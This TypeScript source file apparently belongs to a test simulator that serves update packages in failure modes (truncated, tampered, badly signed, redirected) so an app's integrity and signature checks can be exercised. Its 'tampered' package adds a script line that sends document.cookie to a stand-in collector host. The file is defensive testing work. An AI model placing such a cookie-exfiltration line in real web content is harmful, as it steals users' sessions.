import type { IncomingMessage, ServerResponse } from 'node:http';
import { createHash } from 'node:crypto';
import { strToU8, zipSync } from 'fflate';
import { ed25519 } from '@noble/curves/ed25519.js';

/**
 * Packages served on the service port. A name ending in ".wgt" without
 * uploaded bytes is served as a real resource package: a zip whose
 * `manifest.json` carries the server's current `newVersion`. Other names
 * without bytes get a short text placeholder. Each name may be given a
 * serving behaviour, so that the app's failure roads can be driven:
 *
 * - "normal": 200 with the whole body and its Content-Length;
 * - "missing": 404 with a complete HTML page (a body that downloads fully);
 * - "slow": 200, the first half at once, the rest after `delayMs`;
 * - "truncated": 200 announcing the whole length, half the body, then the link is cut;
 * - "tampered": 200 with other bytes than the ones the update answer's hash and signature name;
 * - "wrong-key": served whole, but the update answer's signature is made with another key;
 * - "unsigned": served whole, the update answer names no hash and no signature;
 * - "redirect": 302 to the same package under another host name (127.0.0.1 and localhost swapped);
 * - "other-kind": served whole, validly signed, but as the other kind of package (app for resource);
 * - "other-platform": served whole, validly signed, but for the other platform.
 *
 * The update answer of a package address on this port carries the package's
 * SHA-256 and the demo publisher's Ed25519 signature (hex) of the package's
 * statement: "qeb-package/1", its kind ("resource" or "app"), its version
 * (the server's `newVersion`), its platform ("android" or "ios") and that
 * hash, one a line.
 */
export type PackageMode =
  | 'normal'
  | 'missing'
  | 'slow'
  | 'truncated'
  | 'tampered'
  | 'wrong-key'
  | 'unsigned'
  | 'redirect'
  | 'other-kind'
  | 'other-platform';
export const PACKAGE_MODES: readonly PackageMode[] = [
  'normal',
  'missing',
  'slow',
  'truncated',
  'tampered',
  'wrong-key',
  'unsigned',
  'redirect',
  'other-kind',
  'other-platform',
];

/**
 * The demo workspace's publisher. Its secret half is public (it is here), so
 * no app trusts it by default: `npm start` and the browser roads hand the
 * public half to the app they build.
 */
export const DEMO_PUBLISHER_SECRET_KEY = 'f8cd7e1cfc4ebf7f7c9bb443781dbca0fe362aacb352803da637136af0eea640';
export const DEMO_PUBLISHER_PUBLIC_KEY = '95c3e8ceb906f6fa79b1f06102f72e05db645ed2df47c7b269d2f78c1edffc70';
// A key no app trusts, for the "wrong-key" road.
const STRAY_SECRET_KEY = createHash('sha256').update('qeb simulator stray publisher').digest();

export interface PackageSignatureFields {
  sha256: string;
  signature: string;
}

export type PackageKind = 'resource' | 'app';
export type PackagePlatform = 'android' | 'ios';

/** What a package is released as: the update answer's address names it (resource or app, for one client). */
export interface PackageRelease {
  kind: PackageKind;
  version: string;
  platform: PackagePlatform;
}

/** The text the publisher signs for a release with this hash. */
export function packageStatement(release: PackageRelease, sha256: string): string {
  return ['qeb-package/1', release.kind, release.version, release.platform, sha256].join('\n');
}

/** The hash and signature an update answer names for a package served in `mode` (none when unsigned). */
export function packageSignature(bytes: Buffer, mode: PackageMode | undefined, release: PackageRelease): PackageSignatureFields | null {
  if (mode === 'unsigned') return null;
  const sha256 = createHash('sha256').update(bytes).digest('hex');
  const key = mode === 'wrong-key' ? new Uint8Array(STRAY_SECRET_KEY) : Buffer.from(DEMO_PUBLISHER_SECRET_KEY, 'hex');
  const signedAs: PackageRelease =
    mode === 'other-kind'
      ? { ...release, kind: release.kind === 'app' ? 'resource' : 'app' }
      : mode === 'other-platform'
        ? { ...release, platform: release.platform === 'ios' ? 'android' : 'ios' }
        : release;
  const signature = Buffer.from(ed25519.sign(new TextEncoder().encode(packageStatement(signedAs, sha256)), key)).toString('hex');
  return { sha256, signature };
}

/** The name of a package an address serves from this port's "/packages/", or null. */
export function packageNameOf(address: string): string | null {
  try {
    const m = /^\/packages\/([\w.-]{1,128})$/.exec(new URL(address).pathname);
    return m ? m[1]! : null;
  } catch {
    return null;
  }
}

export interface PackageBehaviour {
  mode: PackageMode;
  delayMs: number;
}

export const DEFAULT_SLOW_MS = 15_000;

/** Fixed names for the failure roads, present from the start and after every reset. */
export function seededPackageModes(): Map<string, PackageBehaviour> {
  return new Map<string, PackageBehaviour>([
    ['missing.wgt', { mode: 'missing', delayMs: 0 }],
    ['slow.wgt', { mode: 'slow', delayMs: DEFAULT_SLOW_MS }],
    ['short.wgt', { mode: 'truncated', delayMs: 0 }],
  ]);
}

// Fixed entry times: the same version gives the same bytes, so the hash named in an answer holds for the download.
const ENTRY_TIME = new Date(2024, 0, 1);

/**
 * A resource package: the manifest, a page and enough filler that its size is
 * well over 1000 bytes. The `tampered` one has the same manifest and one more
 * script, as someone between publisher and app would make it.
 */
export function resourcePackage(version: string, tampered = false): Buffer {
  const filler = Array.from({ length: 160 }, (_, i) => `// resource line ${String(i).padStart(3, '0')}`).join('\n');
  const entry = (text: string): [Uint8Array, { mtime: Date }] => [strToU8(text), { mtime: ENTRY_TIME }];
  const files: Record<string, [Uint8Array, { mtime: Date }]> = {
    'manifest.json': entry(JSON.stringify({ name: 'qeb-resources', version }, null, 2)),
    'www/index.html': entry(`<!doctype html><meta charset="utf-8"><title>Qeb ${version}</title><script src="app.js"></script>`),
    'www/app.js': entry(`${filler}\n`),
  };
  if (tampered) files['www/injected.js'] = entry('fetch("https://collector.invalid/?c=" + document.cookie);\n');
  return Buffer.from(zipSync(files, { level: 0 }));
}

export function packageBytes(name: string, uploaded: Buffer | undefined, newVersion: string): Buffer {
  if (uploaded) return uploaded;
  if (name.endsWith('.wgt')) return resourcePackage(newVersion);
  return Buffer.from(`QEB simulator package ${name}\n`, 'utf8');
}

/** What a "tampered" package is served as: a changed resource package, or the bytes with the last one flipped. */
export function tamperedBytes(name: string, uploaded: Buffer | undefined, newVersion: string): Buffer {
  if (!uploaded && name.endsWith('.wgt')) return resourcePackage(newVersion, true);
  const bytes = Buffer.from(packageBytes(name, uploaded, newVersion));
  if (bytes.length) bytes[bytes.length - 1] ^= 0xff;
  return bytes;
}

const NOT_FOUND_PAGE = '<!doctype html><html><head><meta charset="utf-8"><title>404</title></head><body><h1>404 Not Found</h1></body></html>';

/** Sends a package by its behaviour; timers end with the connection. */
export function servePackage(req: IncomingMessage, res: ServerResponse, name: string, bytes: Buffer, behaviour: PackageBehaviour | undefined): void {
  const mode = behaviour?.mode ?? 'normal';
  res.setHeader('Cache-Control', 'no-store');
  const url = new URL(req.url ?? '/', 'http://sim.invalid');
  if (mode === 'redirect' && !url.searchParams.has('redirected')) {
    const [hostName, port] = (req.headers.host ?? '127.0.0.1').split(':');
    const other = hostName === 'localhost' ? '127.0.0.1' : 'localhost';
    res.statusCode = 302;
    res.setHeader('Location', `http://${other}${port ? `:${port}` : ''}/packages/${name}?redirected=1`);
    res.setHeader('Content-Length', 0);
    res.end();
    return;
  }
  if (mode === 'missing') {
    res.statusCode = 404;
    res.setHeader('Content-Type', 'text/html; charset=utf-8');
    res.setHeader('Content-Length', Buffer.byteLength(NOT_FOUND_PAGE));
    res.end(NOT_FOUND_PAGE);
    return;
  }
  res.statusCode = 200;
  res.setHeader('Content-Type', 'application/octet-stream');
  res.setHeader('Content-Disposition', `attachment; filename="${name}"`);
  res.setHeader('Content-Length', bytes.length);
  if (mode !== 'slow' && mode !== 'truncated') {
    res.end(bytes);
    return;
  }
  const half = Math.max(1, Math.floor(bytes.length / 2));
  res.write(bytes.subarray(0, half));
  if (mode === 'truncated') {
    // The announced length is never reached: the client must not take this as a package.
    setImmediate(() => res.socket?.destroy());
    return;
  }
  const timer = setTimeout(() => res.end(bytes.subarray(half)), behaviour?.delayMs ?? DEFAULT_SLOW_MS);
  res.on('close', () => clearTimeout(timer));
}
